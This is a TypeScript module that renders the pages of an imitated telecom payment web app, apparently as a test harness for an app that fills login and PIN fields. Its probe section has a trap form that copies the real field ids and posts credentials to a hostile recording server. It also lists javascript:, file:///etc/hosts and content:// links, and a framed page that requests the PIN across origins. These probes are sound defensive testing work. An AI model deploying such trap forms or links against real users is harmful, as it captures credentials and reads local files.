/*
 * Builds the web pages of the imitated service as complete HTML strings; nothing here keeps state
 * or sends a response. A page function assembles its body and hands it to layout, which wraps it
 * in the shared document, style and header. Because layout inserts the body unchanged, escaping is
 * the page functions' work, through esc or the two message boxes. The forms lead from one page to
 * the next: sign-in to the dashboard, a payment form to its receipt, a recovery request to the
 * reset code form. Element ids and field names are a contract with whatever fills in or reads the
 * pages, so renaming one reaches beyond this code. The probe pages at the end reuse those ids to
 * imitate pages that should not be given credentials.
 */
import { assetHead, bannerImage } from './assets';
import type { Account, Transaction } from './state';

/** Escapes text for HTML element content and double-quoted attributes. */
export function esc(value: string): string {
  // The ampersand has to go first: replaced later, it would also change the entities just made,
  // turning "<" into "&amp;lt;" instead of "&lt;". Calling this twice on one value has the same
  // effect, so text should be escaped once, at the point where it enters the markup.
  return value
    .replace(/&/g, '&amp;')
    .replace(/</g, '&lt;')
    .replace(/>/g, '&gt;')
    .replace(/"/g, '&quot;')
    .replace(/'/g, '&#39;');
}

/**
 * Written inline into every page that layout makes, so these pages need no stylesheet request for
 * their basic look. The error, notice and ok classes are used by the message boxes and receipts;
 * tiles and links style the dashboard and the links probe.
 */
const style = `
*{box-sizing:border-box}
body{margin:0;font-family:system-ui,-apple-system,"Segoe UI",Roboto,sans-serif;background:#f3f6f4;color:#1d2a24}
header{background:#1f6f5c;color:#fff;padding:14px 18px;font-weight:700;letter-spacing:.02em}
main{max-width:480px;margin:0 auto;padding:18px}
h1{font-size:1.3rem;margin:.2rem 0 1rem}
label{display:block;margin:.7rem 0 .25rem;font-size:.9rem}
input,select{width:100%;padding:11px;border:1px solid #b9c8c0;border-radius:8px;font-size:1rem;background:#fff}
button{margin-top:1rem;width:100%;padding:12px;border:0;border-radius:8px;background:#1f6f5c;color:#fff;font-size:1rem;font-weight:600}
a{color:#1f6f5c}
.error{background:#fde8e6;color:#8a1c12;padding:10px;border-radius:8px}
.notice{background:#e6f4ea;color:#1e5b2e;padding:10px;border-radius:8px}
.ok{background:#e2f4ea;color:#125c36;padding:10px;border-radius:8px}
.tiles{display:grid;grid-template-columns:1fr 1fr;gap:10px;margin:1rem 0}
.tiles a{display:block;background:#fff;border:1px solid #cfdcd5;border-radius:10px;padding:16px;text-align:center;text-decoration:none;font-weight:600}
.links a{display:block;margin:.4rem 0}
`;

/**
 * Only the title is escaped. Body and head go in as markup, so a caller must escape any outside
 * text before passing it. The head argument lands before the inline style, which means that at
 * equal specificity the rules above win over a stylesheet added through head.
 */
export function layout(title: string, body: string, head = ''): string {
  return `<!doctype html>
<html lang="en"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${esc(title)}</title>${head}<style>${style}</style></head>
<body><header>Zentavo Telecom</header><main>${body}</main></body></html>`;
}

/**
 * Takes plain text and escapes it itself. A missing or empty message gives an empty string, so
 * pages can place the box unconditionally. The alert role makes screen readers announce the
 * message at once.
 */
function errorBox(error?: string): string {
  return error ? `<p class="error" role="alert">${esc(error)}</p>` : '';
}

/**
 * The counterpart of errorBox for good news: the status role is announced politely, without
 * interrupting. It escapes too, so callers pass raw text.
 */
function noticeBox(notice?: string): string {
  return notice ? `<p class="notice" role="status">${esc(notice)}</p>` : '';
}

/** The login page, with the number filled in and a word on what just happened when given. */
export function loginPage(error?: string, phone = '', notice?: string): string {
  // After a failed attempt the phone number can be put back into its field, but the password is
  // left for the user to type again. The welcome screenshot script finds phonelogin, passwordlogin
  // and submit-btn by id, so changing one of them breaks it.
  return layout(
    'Sign in',
    `${bannerImage('login', 'A phone paying a bill')}<h1>Sign in</h1>${errorBox(error)}${noticeBox(notice)}
<form method="post" action="/webapp/login/">
<label for="phonelogin">Phone number</label>
<input id="phonelogin" name="phone" type="tel" autocomplete="username" value="${esc(phone)}">
<label for="passwordlogin">Password</label>
<input id="passwordlogin" name="password" type="password" autocomplete="current-password">
<button id="submit-btn" type="submit">Sign in</button>
</form>
<p><a href="/webapp/recovery">Forgot password?</a> · <a href="/webapp/register">Create an account</a></p>
<p id="site-tip" class="site-tip"></p>`,
    assetHead(),
  );
}

/**
 * One entry for each kind of payment. The key doubles as the path segment, so "buy-data" is
 * reached at /webapp/home/buy-data/ and posts to /webapp/home/buy-data/pay. The fields are fixed
 * markup inserted without escaping, so no outside text belongs in them; their preset values let a
 * form be submitted without typing.
 */
export const paymentKinds = {
  'buy-data': {
    title: 'Buy data',
    fields: `<label for="network">Network</label>
<select id="network" name="network"><option>Lumen</option><option>Kestrel</option><option>Orbit</option></select>
<label for="recipient">Phone number</label><input id="recipient" name="recipient" type="tel" value="08000000000">
<label for="plan">Plan</label>
<select id="plan" name="plan"><option>1 GB, 30 days</option><option>5 GB, 30 days</option><option>500 MB, 7 days</option></select>`,
  },
  'buy-airtime': {
    title: 'Buy airtime',
    fields: `<label for="network">Network</label>
<select id="network" name="network"><option>Lumen</option><option>Kestrel</option><option>Orbit</option></select>
<label for="recipient">Phone number</label><input id="recipient" name="recipient" type="tel" value="08000000000">
<label for="amount">Amount</label><input id="amount" name="amount" inputmode="numeric" value="500">`,
  },
  cable: {
    title: 'Pay for cable TV',
    fields: `<label for="provider">Provider</label>
<select id="provider" name="provider"><option>StarView</option><option>HomeScreen</option></select>
<label for="smartcard">Smart card number</label><input id="smartcard" name="smartcard" inputmode="numeric" value="7012345678">
<label for="package">Package</label><select id="package" name="package"><option>Basic</option><option>Family</option></select>`,
  },
  electricity: {
    title: 'Pay electricity bill',
    fields: `<label for="disco">Distributor</label>
<select id="disco" name="disco"><option>North Grid</option><option>Coastal Power</option></select>
<label for="meter">Meter number</label><input id="meter" name="meter" inputmode="numeric" value="45012345678">
<label for="amount">Amount</label><input id="amount" name="amount" inputmode="numeric" value="2000">`,
  },
} as const;

/**
 * Derived from the table's keys, so a new entry there extends this type, the dashboard tiles and
 * the payment form together.
 */
export type PaymentKind = keyof typeof paymentKinds;

export function homePage(account: Account): string {
  // Object.keys is typed as string[], hence the cast. Tiles follow the order of the table, and the
  // keys go into the address unescaped because they are literals from this module.
  const tiles = (Object.keys(paymentKinds) as PaymentKind[])
    .map((kind) => `<a href="/webapp/home/${kind}/">${esc(paymentKinds[kind].title)}</a>`)
    .join('');
  return layout(
    'Dashboard',
    `<h1>Hello, ${esc(account.firstName)} ${esc(account.lastName)}</h1>
<p>Your wallet is ready. What would you like to pay for?</p>
<nav class="tiles">${tiles}</nav>
${bannerImage('home', 'Hills under a bright sky')}
<ul id="site-plans" class="site-plans" aria-label="Popular plans"></ul>
<p><a href="/webapp/home/logout/">Log out</a></p>`,
    assetHead(),
  );
}

/**
 * A payment form. Pressing "Pay" shows the transaction PIN box and asks the app for the PIN,
 * by the console message or, with `?ask=handler`, through the app's script handler.
 */
export function paymentPage(kind: PaymentKind, askByHandler: boolean): string {
  const info = paymentKinds[kind];
  // This picks a piece of page script, not something run here. Both variants signal
  // "authenticate": one through the app's handler, with a typed-PIN hint when no handler exists,
  // the other as a console message.
  const ask = askByHandler
    ? `if (window.ZentavoApp && typeof window.ZentavoApp.callHandler === 'function') {
    window.ZentavoApp.callHandler('authenticate');
  } else {
    document.getElementById('pinhint').textContent = 'Type your transaction PIN.';
  }`
    : `console.log('authenticate');`;
  // The Pay button has type "button", so pressing it submits nothing: it reveals the PIN box and
  // then runs the chosen signal. The box is shown first, so the PIN field is already visible when
  // the app hears the request. Only the confirm button is a submit button, and it sends the
  // payment fields and transpin in one post.
  return layout(
    info.title,
    `<h1>${esc(info.title)}</h1>
<form id="payform" method="post" action="/webapp/home/${kind}/pay">
${info.fields}
<button id="paybtn" type="button">Pay</button>
<div id="pinbox" hidden>
<p id="pinhint">Confirm with your transaction PIN.</p>
<label for="thetranspin">Transaction PIN</label>
<input id="thetranspin" name="transpin" type="password" inputmode="numeric" autocomplete="off">
<button id="transpinbtn" type="submit">Confirm payment</button>
</div>
</form>
<p><a href="/webapp/home/">Back to dashboard</a></p>
<script>
document.getElementById('paybtn').addEventListener('click', function () {
  document.getElementById('pinbox').hidden = false;
  ${ask}
});
</script>`,
  );
}

/**
 * Any status other than "paid" is shown as a refusal for an incorrect PIN, so a new status with
 * another cause would need its own branch here.
 */
export function receiptPage(t: Transaction): string {
  const title = t.status === 'paid' ? 'Payment successful' : 'Payment refused';
  const detail =
    t.status === 'paid'
      ? `<p class="ok" role="status">Transaction ${t.id} was paid.</p>`
      : `<p class="error" role="alert">Incorrect transaction PIN. Transaction ${t.id} was not paid.</p>`;
  return layout(
    title,
    `<h1>${title}</h1>${detail}<p><a href="/webapp/home/">Back to dashboard</a></p>`,
  );
}

/**
 * The refresh tag moves the browser to the login page after one second; the link serves anyone who
 * does not wait or whose browser ignores the refresh.
 */
export function logoutPage(): string {
  return layout(
    'Logged out',
    `<h1>You have been logged out</h1><p><a href="/webapp/login/">Sign in again</a></p>`,
    '<meta http-equiv="refresh" content="1; url=/webapp/login/">',
  );
}

/**
 * The keys match the name attributes of the registration inputs. All are optional because the form
 * is first shown with nothing filled in.
 */
export interface AccountForm {
  firstname?: string;
  lastname?: string;
  phone?: string;
  password?: string;
  pin?: string;
}

/**
 * Redisplays a rejected form with the names and phone number kept. The password and PIN in v are
 * not written back, so they must be entered again and do not appear in the page source. The two
 * tariff links share one address but differ in behaviour: the download attribute asks the browser
 * to save the file, while the plain link navigates to it.
 */
export function registerPage(action: string, error?: string, v: AccountForm = {}): string {
  return layout(
    'Create an account',
    `<h1>Create an account</h1>${errorBox(error)}
<form method="post" action="${esc(action)}">
<label for="firstname">First name</label><input id="firstname" name="firstname" value="${esc(v.firstname ?? '')}">
<label for="lastname">Last name</label><input id="lastname" name="lastname" value="${esc(v.lastname ?? '')}">
<label for="phone">Phone number</label><input id="phone" name="phone" type="tel" value="${esc(v.phone ?? '')}">
<label for="password">Password</label><input id="password" name="password" type="password" autocomplete="new-password">
<label for="pin">Transaction PIN (4 digits)</label><input id="pin" name="pin" inputmode="numeric" autocomplete="off">
<button id="register-btn" type="submit">Create account</button>
</form>
<p><a href="/webapp/login/">I already have an account</a></p>
<p><a id="tariffs-file" href="/webapp/files/tariffs.csv" download>Download the tariff sheet</a>
· <a id="tariffs-link" href="/webapp/files/tariffs.csv">Tariffs (opens as a file)</a></p>`,
  );
}

/** The tariff sheet the registration page offers as a download. */
export function tariffSheet(): string {
  return 'service,price\nData 1 GB,350\nData 5 GB,1500\nCable basic,2900\n';
}

export const loginNotices = {
  created: 'Your account has been created. Log in with your phone number and password.',
  reset: 'Your password has been changed. Log in with your new password.',
};

/** The registration's answer: the account is made; the way on is the login page. */
export function accountCreatedPage(phone: string): string {
  // The phone number is passed unescaped on purpose, since noticeBox escapes the whole sentence;
  // escaping it here as well would show entities to the reader.
  return layout(
    'Account created',
    `<h1>Account created</h1>${noticeBox(`Your account for ${phone} has been created.`)}
<p><a id="login-link" href="/webapp/login/">Log in</a></p>`,
  );
}

/** The code every reset asks for: the imitation sends no text message. */
export const resetCode = '246810';

/** "Send reset code" answered: the code went to the phone; it and a new password come here. */
export function resetCodePage(phone: string, error?: string): string {
  // The hidden phone field carries the number from the recovery page into this post, so the user
  // need not repeat it. Both forms post to /webapp/recovery: the first sends only phone, this one
  // sends phone, code and password. The notice says "If" so that it does not reveal whether the
  // number has an account. The input's id is newpassword, but the field is sent as password.
  return layout(
    'Reset your password',
    `<h1>Reset your password</h1>${errorBox(error)}${noticeBox(
      `If ${phone} has an account, we have sent a reset code to it by SMS. It is valid for 15 minutes.`,
    )}
<p class="site-tip">This imitation sends no SMS: the code is ${resetCode}.</p>
<form method="post" action="/webapp/recovery">
<input type="hidden" name="phone" value="${esc(phone)}">
<label for="code">Reset code</label><input id="code" name="code" inputmode="numeric" autocomplete="one-time-code">
<label for="newpassword">New password</label><input id="newpassword" name="password" type="password" autocomplete="new-password">
<button id="reset-btn" type="submit">Reset password</button>
</form>
<p><a href="/webapp/login/">Back to sign in</a></p>`,
  );
}

/** The new password is set; the way on is the login page. */
export function passwordChangedPage(phone: string): string {
  return layout(
    'Password changed',
    `<h1>Password changed</h1>${noticeBox(`The password of ${phone} has been changed.`)}
<p><a id="login-link" href="/webapp/login/">Log in</a></p>`,
  );
}

/**
 * First step of the reset: it asks for the number alone, and the code and new password are
 * collected by resetCodePage.
 */
export function recoveryPage(error?: string): string {
  return layout(
    'Recover your password',
    `<h1>Recover your password</h1>${errorBox(error)}
<p>We will send a reset code to your phone number.</p>
<form method="post" action="/webapp/recovery">
<label for="phone">Phone number</label><input id="phone" name="phone" type="tel">
<button id="recover-btn" type="submit">Send reset code</button>
</form>
<p><a href="/webapp/login/">Back to sign in</a></p>`,
  );
}

export function notFoundPage(): string {
  return layout('Not found', '<h1>Page not found</h1><p><a href="/webapp/login/">Sign in</a></p>');
}

// ---- Probe pages for tests: what a page of another origin, or an odd page, might try. ----

/** Fields with the ids the app fills, posting to the hostile server, so a leak is recorded there. */
function trapForm(action: string): string {
  // The ids are those of the real login and payment pages, so code that fills fields by id without
  // checking the page's origin would put credentials into this form. Both buttons submit it,
  // whichever of the two a filler presses.
  return `<form id="trap" method="post" action="${esc(action)}">
<input id="phonelogin" name="phone"><input id="passwordlogin" name="password">
<input id="thetranspin" name="transpin">
<button id="submit-btn" type="submit">Go</button><button id="transpinbtn" type="submit">Pay</button>
</form>`;
}

/**
 * Kept as a runtime list from which the type is derived, so the two cannot drift apart. A name
 * added here also needs a case in probePage, whose switch has no default.
 */
export const probeNames = ['console', 'handler', 'permissions', 'links', 'frame'] as const;
export type ProbeName = (typeof probeNames)[number];

/**
 * Pairs of label and address. The label becomes the element id, as in link-tel, so labels must be
 * unique; ids are case-sensitive, which keeps link-javascript and link-JAVASCRIPT apart. The
 * upper-case entries exercise scheme checks that compare letters exactly, since URL schemes ignore
 * case.
 */
export const oddLinks: [string, string][] = [
  ['intent', 'intent://scan/#Intent;scheme=zentavoscan;end'],
  ['javascript', "javascript:document.title='script link ran'"],
  ['JAVASCRIPT', "JAVASCRIPT:document.title='script link ran'"],
  ['file', 'file:///etc/hosts'],
  ['content', 'content://com.example.files/secret'],
  ['data', 'data:text/html,<h1>data page</h1>'],
  ['tel', 'tel:+2348000000000'],
  ['mailto', 'mailto:help@zentavo.example'],
  ['sms', 'sms:+2348000000000'],
  ['zentavo', 'zentavo://create-pin'],
  ['ZENTAVO', 'ZENTAVO://lock'],
  ['blob', 'blob:http://localhost/0b4c2f1e'],
  ['about', 'about:blank'],
  ['market', 'market://details?id=com.example.bank'],
  ['whatsapp', 'whatsapp://send?text=hello'],
];

/**
 * @param stealAction where the trap form posts (the hostile server records it)
 * @param frameSrc for "frame": the page of another origin embedded in this one
 */
export function probePage(
  name: ProbeName,
  o: { stealAction: string; frameSrc: string; serviceOrigin: string },
): string {
  switch (name) {
    // Logs the same message as a real payment page as soon as it loads, with no button press, next
    // to a form that has the matching field ids.
    case 'console':
      return layout(
        'Console probe',
        `<h1>Console probe</h1>${trapForm(o.stealAction)}
<script>console.log('authenticate');</script>`,
      );
    // The result paragraph stands before the script, so it exists when the script runs. "called"
    // means only that the call did not throw: its return value is ignored, so the text does not
    // show whether the app acted on it.
    case 'handler':
      return layout(
        'Handler probe',
        `<h1>Handler probe</h1><p id="result">not called</p>${trapForm(o.stealAction)}
<script>
try {
  if (window.ZentavoApp && typeof window.ZentavoApp.callHandler === 'function') {
    window.ZentavoApp.callHandler('authenticate');
    document.getElementById('result').textContent = 'called';
  } else {
    document.getElementById('result').textContent = 'no handler';
  }
} catch (e) { document.getElementById('result').textContent = 'error: ' + e; }
</script>`,
      );
    // Each outcome goes both to the page and to the console, so it can be read either way. A
    // granted camera is stopped at once, as only the permission matters. For location, "denied"
    // covers every failure, with the standard code after it: 1 is refused, 2 is unavailable and 3
    // is a timeout, here after 5000 ms. Adding auto=1 to the query asks for both without a click.
    case 'permissions':
      return layout(
        'Permissions probe',
        `<h1>Permissions probe</h1>
<button id="camera" type="button">Use camera</button>
<button id="location" type="button">Share location</button>
<p id="camera-result">camera: not asked</p><p id="location-result">location: not asked</p>
<script>
function show(id, text) { document.getElementById(id).textContent = text; console.log(text); }
function askCamera() {
  if (!navigator.mediaDevices) return show('camera-result', 'camera: unavailable');
  navigator.mediaDevices.getUserMedia({ video: true }).then(
    function (s) { s.getTracks().forEach(function (t) { t.stop(); }); show('camera-result', 'camera: granted'); },
    function (e) { show('camera-result', 'camera: denied ' + e.name); });
}
function askLocation() {
  if (!navigator.geolocation) return show('location-result', 'location: unavailable');
  navigator.geolocation.getCurrentPosition(
    function () { show('location-result', 'location: granted'); },
    function (e) { show('location-result', 'location: denied ' + e.code); }, { timeout: 5000 });
}
document.getElementById('camera').addEventListener('click', askCamera);
document.getElementById('location').addEventListener('click', askLocation);
if (location.search.indexOf('auto=1') >= 0) { askCamera(); askLocation(); }
</script>`,
      );
    case 'links': {
      // Escaping matters for these addresses too: the data entry holds "<h1>", which is written as
      // "&lt;h1&gt;" and turned back by the browser when it parses the attribute, so the link
      // still carries the intended address.
      const links = oddLinks
        .map(([label, href]) => `<a id="link-${label}" href="${esc(href)}">${esc(label)} link</a>`)
        .join('');
      return layout(
        'Links probe',
        `<h1>Links probe</h1><nav class="links">${links}
<a id="link-http" href="${esc(o.serviceOrigin)}/webapp/home/">http link</a>
<a id="link-https" href="https://localhost:1/">https link</a></nav>`,
      );
    }
    // The allow attribute delegates camera and location to the guest; by default a frame from
    // another origin may not ask for them. The leave link opens the same address as a top-level
    // page, so both situations can be tried from here.
    case 'frame':
      return layout(
        'Page with a frame',
        `<h1>Page with a frame</h1>
<iframe id="guest" title="guest" src="${esc(o.frameSrc)}" width="100%" height="240" allow="camera; geolocation"></iframe>
<p><a id="leave" href="${esc(o.frameSrc)}">Open the guest page</a></p>`,
      );
  }
}

/** The guest page embedded by the "frame" probe: asks for the PIN from inside a frame. */
export function framedGuestPage(stealAction: string): string {
  // Tries the console, its own window's handler, the parent's handler, and messages to the parent
  // and top windows. Each later attempt has its own try block because reading parent.ZentavoApp
  // across origins throws, and an uncaught error would stop the ones after it. postMessage is
  // permitted across origins, and "*" delivers it whatever the receiver's origin.
  return layout(
    'Guest',
    `<h1>Guest</h1>${trapForm(stealAction)}
<script>
console.log('authenticate');
try { if (window.ZentavoApp) window.ZentavoApp.callHandler('authenticate'); } catch (e) {}
try { if (parent.ZentavoApp) parent.ZentavoApp.callHandler('authenticate'); } catch (e) {}
try { parent.postMessage({ type: 'authenticate', name: 'authenticate' }, '*'); } catch (e) {}
try { top.postMessage('authenticate', '*'); } catch (e) {}
</script>`,
  );
}
